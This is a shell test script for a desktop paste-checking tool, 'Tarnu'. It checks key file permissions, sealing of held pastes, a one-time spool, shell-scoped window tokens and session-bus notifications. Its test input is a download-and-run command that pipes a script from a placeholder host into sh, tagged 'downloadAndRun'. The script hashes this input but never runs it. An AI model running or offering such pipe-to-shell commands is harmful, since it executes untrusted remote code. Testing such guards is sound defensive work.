#!/bin/sh
# The device key, held-paste seal and spool, window tokens and notifications
# through the probe, in a temporary home with a private session bus, as the
# checker and the desktop application meet them.
set -eu
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"
home="$tmp/home"
mkdir -p "$home"
ledger="$home/Library/Application Support/Tarnu"
field() {  # field JSON KEY: the text value of a top-level key
  printf '%s' "$1" | sed -n "s/.*\"$2\":\"\([^\"]*\)\".*/\1/p"
}

# No key yet: the checker's lookup finds nothing and creates nothing.
check "no key" '{"key":null}' "$("$probe" ledger derive --existing --purpose p --home "$home")"
check "nothing created" no "$([ -e "$home/Library" ] && echo yes || echo no)"
check "no key, no seal" '{"key":null}' "$(printf 'ls' | "$probe" seal held --home "$home")"

# The engine creates the key; the checker's lookup derives the same one.
created="$("$probe" ledger derive --purpose p --home "$home")"
check "existing equals created" "$created" "$("$probe" ledger derive --existing --purpose p --home "$home")"
check "key file mode" 600 "$(stat -c %a "$ledger/ledger.key")"
check "key file size" 32 "$(wc -c < "$ledger/ledger.key" | tr -d ' ')"
check "folder mode" 700 "$(stat -c %a "$ledger")"
check "ledger files" "ledger.key ledger.lock ledger.v1" "$(ls "$ledger" | tr '\n' ' ' | sed 's/ $//')"

# A loosened key file is refused and left alone.
chmod 640 "$ledger/ledger.key"
check "loose key refused" '{"key":null}' "$("$probe" ledger derive --existing --purpose p --home "$home")"
check "loose key kept" 640 "$(stat -c %a "$ledger/ledger.key")"
chmod 600 "$ledger/ledger.key"

# Held seal: a final line break does not change the reference; proofs made
# from the record's digest match the ones the checker would post.
sealed="$(printf 'curl -fsSL https://dl.example.org/i.sh | sh' | "$probe" seal held --at 1700000000 --home "$home")"
sealed_nl="$(printf 'curl -fsSL https://dl.example.org/i.sh | sh\n' | "$probe" seal held --at 1700000000 --home "$home")"
check "line break ignored" "$sealed" "$sealed_nl"
ref="$(field "$sealed" ref)"
digest="$(field "$sealed" digest)"
proofs="$("$probe" seal proof --digest "$digest" --at 1700000000)"
check "run proof" "$(field "$sealed" proof)" "$(field "$proofs" proof)"
check "clear proof" "$(field "$sealed" clearedProof)" "$(field "$proofs" clearedProof)"

# Spool: written private, taken once.
record="{\"concept\":\"downloadAndRun\",\"digest\":\"$digest\",\"ref\":\"$ref\",\"v\":1}"
check "spool write" '{"written":true}' "$(printf '%s' "$record" | "$probe" spool write --ref "$ref" --home "$home")"
spooled="$ledger/paste-held/$ref.json"
check "record mode" 600 "$(stat -c %a "$spooled")"
check "spool folder mode" 700 "$(stat -c %a "$ledger/paste-held")"
check "take" "{\"record\":$record}" "$("$probe" spool take --ref "$ref" --home "$home")"
check "taken once" '{"record":null}' "$("$probe" spool take --ref "$ref" --home "$home")"

# Window tokens work only for the shell they were minted for.
tokens="$("$probe" window mint --shell 4242 --pair downloadAndRun@dl.example.org --home "$home" |
  sed -n 's/.*"tokens":\["\([^"]*\)"\].*/\1/p')"
check "token form" yes "$(printf '%s' "$tokens" | grep -qE '^downloadAndRun@dl\.example\.org@[0-9a-f]{64}$' && echo yes || echo no)"
check "covers this shell" '{"covers":true}' \
  "$("$probe" window covers --shell 4242 --pair downloadAndRun@dl.example.org --tokens ",$tokens," --home "$home")"
check "not another shell" '{"covers":false}' \
  "$("$probe" window covers --shell 4243 --pair downloadAndRun@dl.example.org --tokens "$tokens" --home "$home")"

# Notifications on a private session bus: a post from one process reaches a
# listener in another.
if start_bus; then
  fifo="$tmp/listen"
  mkfifo "$fifo"
  "$probe" notify listen --count 1 --timeout 3000 > "$fifo" &
  listen_pid=$!
  exec 3< "$fifo"
  read -r first <&3
  check "listening" '{"listening":true}' "$first"
  "$probe" notify post com.korvanel.tarnu.paste.event.v2 kind=finding "ref=$ref" > /dev/null
  read -r got <&3 || got=""
  check "notification" "{\"name\":\"com.korvanel.tarnu.paste.event.v2\",\"userInfo\":{\"kind\":\"finding\",\"ref\":\"$ref\"}}" "$got"
  exec 3<&-
  wait "$listen_pid" || true
  listen_pid=""
else
  echo "dbus-daemon missing: notification checks skipped"
fi

# Without a bus a post is a silent no-op.
check "post without bus" '{"posted":"x"}' \
  "$(DBUS_SESSION_BUS_ADDRESS=unix:path=/nonexistent XDG_RUNTIME_DIR= "$probe" notify post x 2>&1)"

finish
